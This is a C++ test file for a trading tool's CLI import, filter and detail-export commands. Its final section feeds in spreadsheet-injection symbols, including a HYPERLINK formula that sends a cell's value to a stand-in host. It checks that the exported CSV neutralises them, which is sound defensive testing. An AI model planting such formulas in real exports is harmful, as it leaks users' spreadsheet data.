// import --details: one line a trade, as CSV or JSON, whose Net column is
// the value every other route reads.

#include "cli_support.h"

namespace cli_test {
namespace {

const std::string kHeader =
    "Close Time,Open Time,Side,Symbol,Size,Gross,Commission,Swap,Fees,Net,Entry,Stop,Id";

TEST_F(Cli, DetailsGiveOneLineATradeWhoseNetIsTheValueRead) {
  for (const char* fixture : {"mt5_tester_report_utf8.htm", "export_ninjatrader.csv"}) {
    const std::string file = std::string(ORVEL_SOURCE_DIR) + "/tests/fixtures/" + fixture;
    const TRun values = Run({"import", file});
    const TRun details = Run({"import", file, "--details"});
    ASSERT_EQ(values.Status, 0) << values.Err;
    ASSERT_EQ(details.Status, 0) << details.Err;
    const std::vector<std::string> lines = Lines(details.Out);
    ASSERT_FALSE(lines.empty());
    EXPECT_EQ(lines[0], kHeader);
    const std::vector<std::string> read = Lines(values.Out);  // "kind:", "values:", then one each
    ASSERT_EQ(lines.size() + 1, read.size()) << fixture;
    for (std::size_t i = 1; i < lines.size(); ++i) {
      const std::vector<std::string> cells = Split(lines[i], ',');
      ASSERT_EQ(cells.size(), 13u) << lines[i];
      EXPECT_EQ(cells[9], read[i + 1]) << fixture << " trade " << i;
    }
    EXPECT_EQ(details.Err, values.Err) << "what was read is said alike";
  }
}

TEST_F(Cli, DetailsOfAnActivityStatementGiveItsClosingExecutions) {
  const std::string file =
      std::string(ORVEL_SOURCE_DIR) + "/tests/fixtures/ibkr_activity_statement.csv";
  const TRun values = Run({"import", file});
  EXPECT_EQ(values.Status, 3) << "six trades are fewer than a simulation needs";
  EXPECT_EQ(Lines(values.Out)[0], "kind: Interactive Brokers Activity Statement");
  EXPECT_NE(values.Err.find("6 trades from the Trades section, net of commission, 2026-01-07 to "
                            "2026-01-28, long and short, 5 symbols, sum 1,186.66"),
            std::string::npos)
      << values.Err;
  const std::vector<std::string> lines = Lines(Run({"import", file, "--details"}).Out);
  ASSERT_EQ(lines.size(), 7u);
  EXPECT_EQ(lines[1], "2026-01-07T14:02:11,2026-01-05T10:31:20,long,AAPL,60,,,,,193.35,190.25,,");
  EXPECT_EQ(lines[3], "2026-01-20T11:15:42,2026-01-12T09:45:03,short,MSFT,50,,,,,379.5,410,,");
  const TRun column = Run({"import", file, "--column", "Realized P/L"});
  EXPECT_EQ(column.Status, 2);
  EXPECT_NE(column.Err.find("reads as Interactive Brokers Activity Statement"), std::string::npos)
      << column.Err;
}

TEST_F(Cli, AWebPageSavedAsAListSaysWhatItIs) {
  const TRun run = Run({"import", WriteFile("trades.csv",
                                            "<!DOCTYPE html>\n<html><head><style>\n.a { width: "
                                            "12px; }\n</style></head><body></body></html>\n")});
  EXPECT_EQ(run.Status, 3);
  EXPECT_EQ(run.Out, "kind: CSV\nvalues: 0\n");
  EXPECT_NE(run.Err.find("This file is a web page (HTML), not a list of trades"), std::string::npos)
      << run.Err;
}

// A ProjectX trade export (TopstepX) of 21 trades in cents: its PnL is
// before the fees and commissions beside it, so each trade's net is worked
// out here from the cents and compared with what --details says.
TEST_F(Cli, DetailsOfAProfitBeforeCostsKeepTheGrossAndTheCosts) {
  std::string text = "Id,ContractName,EnteredAt,ExitedAt,Fees,PnL,Size,Type,Commissions\n";
  std::vector<long> nets;
  for (int i = 0; i < 21; ++i) {
    const long pnl = (i * 4729) % 20000 - 9000, fees = 74 * (1 + i % 2), commissions = 50 * (i % 3);
    nets.push_back(pnl - fees - commissions);
    auto money = [](long cents) {
      const std::string sign = cents < 0 ? "-" : "";
      cents = cents < 0 ? -cents : cents;
      return sign + std::to_string(cents / 100) + "." + (cents % 100 < 10 ? "0" : "") +
             std::to_string(cents % 100);
    };
    text += std::to_string(700 + i) +
            ",MESZ5,2025-11-03T14:30:00+00:00,2025-11-03T14:45:00+00:00," + money(fees) + "," +
            money(pnl) + ",1," + (i % 2 ? "Short" : "Long") + "," + money(commissions) + "\n";
  }
  const TRun run = Run({"import", WriteFile("trades.csv", text), "--details"});
  ASSERT_EQ(run.Status, 0) << run.Err;
  const std::vector<std::string> lines = Lines(run.Out);
  ASSERT_EQ(lines.size(), 22u);
  long sum = 0;
  for (std::size_t i = 1; i < lines.size(); ++i) {
    const std::vector<std::string> cells = Split(lines[i], ',');
    ASSERT_EQ(cells.size(), 13u) << lines[i];
    EXPECT_NEAR(std::stod(cells[9]) * 100, static_cast<double>(nets[i - 1]), 1e-6) << lines[i];
    EXPECT_FALSE(cells[5].empty() || cells[6].empty() || cells[8].empty())
        << "gross, commission and fees: " << lines[i];
    sum += nets[i - 1];
  }
  const std::string said = run.Err;
  EXPECT_NE(said.find("21 trades from the column \"PnL\", net of commission and fees"),
            std::string::npos)
      << said;
  EXPECT_NE(said.find(std::to_string(sum / 100)), std::string::npos) << said;
}

TEST_F(Cli, DetailsAsJsonAreAnArrayOfObjectsWithNullWhereUnknown) {
  const TRun run = Run({"import", WriteList("list.csv", 21), "--details", "--json"});
  ASSERT_EQ(run.Status, 0) << run.Err;
  const nlohmann::json trades = nlohmann::json::parse(run.Out);
  ASSERT_TRUE(trades.is_array());
  ASSERT_EQ(trades.size(), 21u);
  EXPECT_EQ(trades[0]["Net"], 125.5);
  EXPECT_EQ(trades[1]["Net"], -40.25);
  EXPECT_TRUE(trades[0]["Close Time"].is_null());
  EXPECT_TRUE(trades[0]["Symbol"].is_null());
  EXPECT_EQ(trades[0].size(), 13u);
}

TEST_F(Cli, JsonWithoutDetailsIsBadUsage) {
  const TRun run = Run({"import", WriteList("list.csv", 21), "--json"});
  EXPECT_EQ(run.Status, 2);
  EXPECT_NE(run.Err.find("add --details"), std::string::npos) << run.Err;
}

}  // namespace
}  // namespace cli_test

namespace cli_test {
namespace {

// An export of 45 trades, long and short in turn, in two symbols, one a
// day from 2024-03-01.
std::string Export45() {
  std::string text = "Symbol,Side,Exit time,Net P&L\n";
  for (int i = 0; i < 45; ++i) {
    text += (i % 3 == 0 ? "ES," : "NQ,") + std::string(i % 2 == 0 ? "Long," : "Short,");
    const int day = 1 + i % 28, month = 3 + i / 28;
    text += "2024-0" + std::to_string(month) + "-" + (day < 10 ? "0" : "") + std::to_string(day) +
            " 15:00:00," + std::to_string((i * 37) % 101 - 40) + ".25\n";
  }
  return text;
}

// A filtered run is the run of a list of just the trades it keeps: the
// same figures for the same seed.
TEST_F(Cli, AFilteredRunIsTheRunOfTheTradesItKeeps) {
  const std::string file = WriteFile("export.csv", Export45());
  const std::vector<std::vector<std::string>> filters = {
      {"--side", "long"},
      {"--symbol", "NQ"},
      {"--drop-best", "5"},
      {"--from", "2024-03-05", "--to", "2024-04-10"}};
  for (const std::vector<std::string>& filter : filters) {
    std::vector<std::string> details = {"import", file, "--details"};
    details.insert(details.end(), filter.begin(), filter.end());
    const TRun kept = Run(details);
    ASSERT_EQ(kept.Status, 0) << filter[0] << ": " << kept.Err;
    std::string values;
    const std::vector<std::string> lines = Lines(kept.Out);
    for (std::size_t i = 1; i < lines.size(); ++i) values += Split(lines[i], ',')[9] + "\n";
    ASSERT_GE(lines.size(), 21u) << filter[0];
    const std::string list = WriteFile("kept.txt", values);

    std::vector<std::string> filtered = {"simulate", file, "--seed", "9", "--json"};
    filtered.insert(filtered.end(), filter.begin(), filter.end());
    const TRun byFilter = Run(filtered);
    const TRun byList = Run({"simulate", list, "--seed", "9", "--json"});
    ASSERT_EQ(byFilter.Status, 0) << byFilter.Err;
    // The same figures, and beside them what the filter chose.
    nlohmann::ordered_json chosen = nlohmann::ordered_json::parse(byFilter.Out);
    EXPECT_EQ(chosen["TradesChosen"]["Trades"], lines.size() - 1) << filter[0];
    EXPECT_EQ(chosen["TradesChosen"]["TradesInFile"], 45) << filter[0];
    chosen.erase("TradesChosen");
    EXPECT_EQ(chosen, nlohmann::ordered_json::parse(byList.Out)) << filter[0];
    EXPECT_FALSE(nlohmann::ordered_json::parse(byList.Out).contains("TradesChosen"));
  }
}

// The report with risk analysis names the trades a filter chose beside the
// settings; without a filter it has no such row.
TEST_F(Cli, TheRiskReportNamesTheTradesChosen) {
  const std::string file = WriteFile("export.csv", Export45());
  const std::string filtered = Path("filtered.html").string(), whole = Path("whole.html").string();
  ASSERT_EQ(Run({"simulate", file, "--seed", "3", "--rounds", "20", "--risk", "--report", filtered,
                 "--side", "short"})
                .Status,
            0);
  ASSERT_EQ(
      Run({"simulate", file, "--seed", "3", "--rounds", "20", "--risk", "--report", whole}).Status,
      0);
  EXPECT_NE(ReadAll(filtered).find("<tr><th>Trades</th><td>short only: 22 of 45 trades</td></tr>"),
            std::string::npos);
  EXPECT_EQ(ReadAll(whole).find("<th>Trades</th>"), std::string::npos);
}

TEST_F(Cli, FiltersThatCannotBeReadOrAppliedAreBadUsage) {
  const std::string file = WriteFile("export.csv", Export45());
  const std::string plain = WriteList("plain.csv", 30);
  const struct {
    std::vector<std::string> Args;
    const char* Says;
  } cases[] = {
      {{"simulate", file, "--side", "both"}, "--side must be long or short"},
      {{"simulate", file, "--symbol", "ES,,NQ"}, "--symbol names symbols"},
      {{"simulate", file, "--from", "2024-02-30"}, "--from must be a date"},
      {{"simulate", file, "--to", "13:45"}, "--to must be a date"},
      {{"simulate", file, "--from", "2024-04-01", "--to", "2024-03-01"}, "--to must not be before"},
      {{"simulate", file, "--drop-best", "0x3"}, "--drop-best must be a whole number"},
      {{"simulate", plain, "--side", "long"}, "--side: this file does not say the side"},
      {{"import", plain, "--from", "2024-01-01"}, "--from: this file does not say the close time"},
  };
  for (const auto& c : cases) {
    const TRun run = Run(c.Args);
    EXPECT_EQ(run.Status, 2) << c.Args[2] << ": " << run.Err;
    EXPECT_NE(run.Err.find(c.Says), std::string::npos) << run.Err;
  }
  // Fewer than 20 trades chosen is a short list like any other.
  EXPECT_EQ(Run({"simulate", file, "--symbol", "ES"}).Status, 3);
}

}  // namespace
}  // namespace cli_test

namespace cli_test {
namespace {

// An export of 20 trades whose symbols a spreadsheet would run as formulas,
// a symbol with a C1 control character (U+0085, NEL) and plain ones.
const std::vector<std::string> kHostileSymbols = {"=HYPERLINK(\"http://example.com/?\"&A1,\"x\")",
                                                  "+1+2",
                                                  "-2+3",
                                                  "@SUM(1)",
                                                  "-12.5",
                                                  "NQ",
                                                  "\xc2\x85nel",
                                                  "caf\xc3\xa9"};

std::string HostileExport() {
  std::string text = "Symbol,Exit time,Net P&L\n";
  for (int i = 0; i < 20; ++i) {
    std::string symbol = kHostileSymbols[i % kHostileSymbols.size()];
    std::string quoted = "\"";
    for (const char c : symbol) quoted += c == '"' ? std::string("\"\"") : std::string(1, c);
    text += quoted + "\",2024-03-" + (i < 9 ? "0" : "") + std::to_string(i + 1) + " 15:00:00," +
            (i % 2 ? "-" : "") + std::to_string(10 + i) + ".5\n";
  }
  return text;
}

// Spreadsheets run a cell that begins with =, +, - or @ as a formula; such
// a text cell is written behind an apostrophe, quoted. Numbers, a negative
// Net among them, and a symbol that is a plain number stay as they are.
TEST_F(Cli, DetailsCsvNeutralisesCellsASpreadsheetWouldRunAsFormulas) {
  const std::string file = WriteFile("hostile.csv", HostileExport());
  const TRun run = Run({"import", file, "--details"});
  ASSERT_EQ(run.Status, 0) << run.Err;
  const std::vector<std::string> lines = Lines(run.Out);
  ASSERT_EQ(lines.size(), 21u) << run.Out;
  EXPECT_EQ(lines[1],
            "2024-03-01T15:00:00,,,\"'=HYPERLINK(\"\"http://example.com/?\"\"&A1,\"\"x\"\")\",,,,,,"
            "10.5,,,");
  EXPECT_EQ(lines[2], "2024-03-02T15:00:00,,,\"'+1+2\",,,,,,-11.5,,,");
  EXPECT_EQ(lines[3], "2024-03-03T15:00:00,,,\"'-2+3\",,,,,,12.5,,,");
  EXPECT_EQ(lines[4], "2024-03-04T15:00:00,,,\"'@SUM(1)\",,,,,,-13.5,,,");
  EXPECT_EQ(lines[5], "2024-03-05T15:00:00,,,-12.5,,,,,,14.5,,,");
  EXPECT_EQ(lines[6], "2024-03-06T15:00:00,,,NQ,,,,,,-15.5,,,");
  // No cell of the CSV begins a formula.
  for (std::size_t i = 1; i < lines.size(); ++i)
    for (const std::string& cell : Split(lines[i], ','))
      EXPECT_TRUE(cell.empty() || std::string("=+@").find(cell[0]) == std::string::npos)
          << lines[i];

  // The JSON keeps every symbol as it is.
  const TRun json = Run({"import", file, "--details", "--json"});
  ASSERT_EQ(json.Status, 0) << json.Err;
  const nlohmann::json trades = nlohmann::json::parse(json.Out);
  ASSERT_EQ(trades.size(), 20u);
  for (std::size_t i = 0; i < trades.size(); ++i)
    EXPECT_EQ(trades[i]["Symbol"], kHostileSymbols[i % kHostileSymbols.size()]) << i;
}

// The details are data: a symbol is the file's text itself in the JSON and
// the CSV, the one --symbol matches; messages on standard error still
// write its control characters out.
TEST_F(Cli, DetailsHoldTheSymbolItselfThatTheFilterMatches) {
  const std::string file = WriteFile("hostile.csv", HostileExport());
  const std::string nel = "\xc2\x85nel";
  const TRun json = Run({"import", file, "--details", "--json", "--symbol", nel});
  ASSERT_EQ(json.Status, 3) << "two trades are too few to simulate: " << json.Err;
  const nlohmann::json trades = nlohmann::json::parse(json.Out);
  ASSERT_EQ(trades.size(), 2u) << json.Out;
  for (const nlohmann::json& trade : trades) EXPECT_EQ(trade["Symbol"], nel);
  EXPECT_EQ(json.Out.find("\\\\u0085"), std::string::npos) << "an escape written as text";

  const TRun csv = Run({"import", file, "--details", "--symbol", nel});
  const std::vector<std::string> lines = Lines(csv.Out);
  ASSERT_EQ(lines.size(), 3u) << csv.Out;
  EXPECT_EQ(Split(lines[1], ',')[3], nel);
  EXPECT_EQ(Split(Lines(Run({"import", file, "--details", "--symbol", "café"}).Out)[1], ',')[3],
            "caf\xc3\xa9");

  // simulate --json names the symbols chosen as they are, beside the
  // filter's words.
  const std::string many = WriteFile("many.csv", [] {
    std::string text = HostileExport();
    for (int i = 0; i < 20; ++i) text += "\"\xc2\x85nel\",2024-04-01 15:00:00,1.5\n";
    return text;
  }());
  const TRun chosen = Run({"simulate", many, "--symbol", nel, "--json", "--rounds", "20"});
  ASSERT_EQ(chosen.Status, 0) << chosen.Err;
  const nlohmann::json figures = nlohmann::json::parse(chosen.Out);
  EXPECT_EQ(figures["TradesChosen"]["Symbols"], nlohmann::json::array({nel}));
  EXPECT_EQ(figures["TradesChosen"]["Trades"], 22);

  // batch's file names are the names themselves too.
  const std::string named = WriteList(
      "s\xc2\x85"
      "1.txt",
      20);
  const TRun batch = Run({"batch", named, "--rounds", "20", "--quiet"});
  ASSERT_EQ(batch.Status, 0) << batch.Err;
  EXPECT_EQ(nlohmann::json::parse(batch.Out)["File"], named);
}

}  // namespace
}  // namespace cli_test
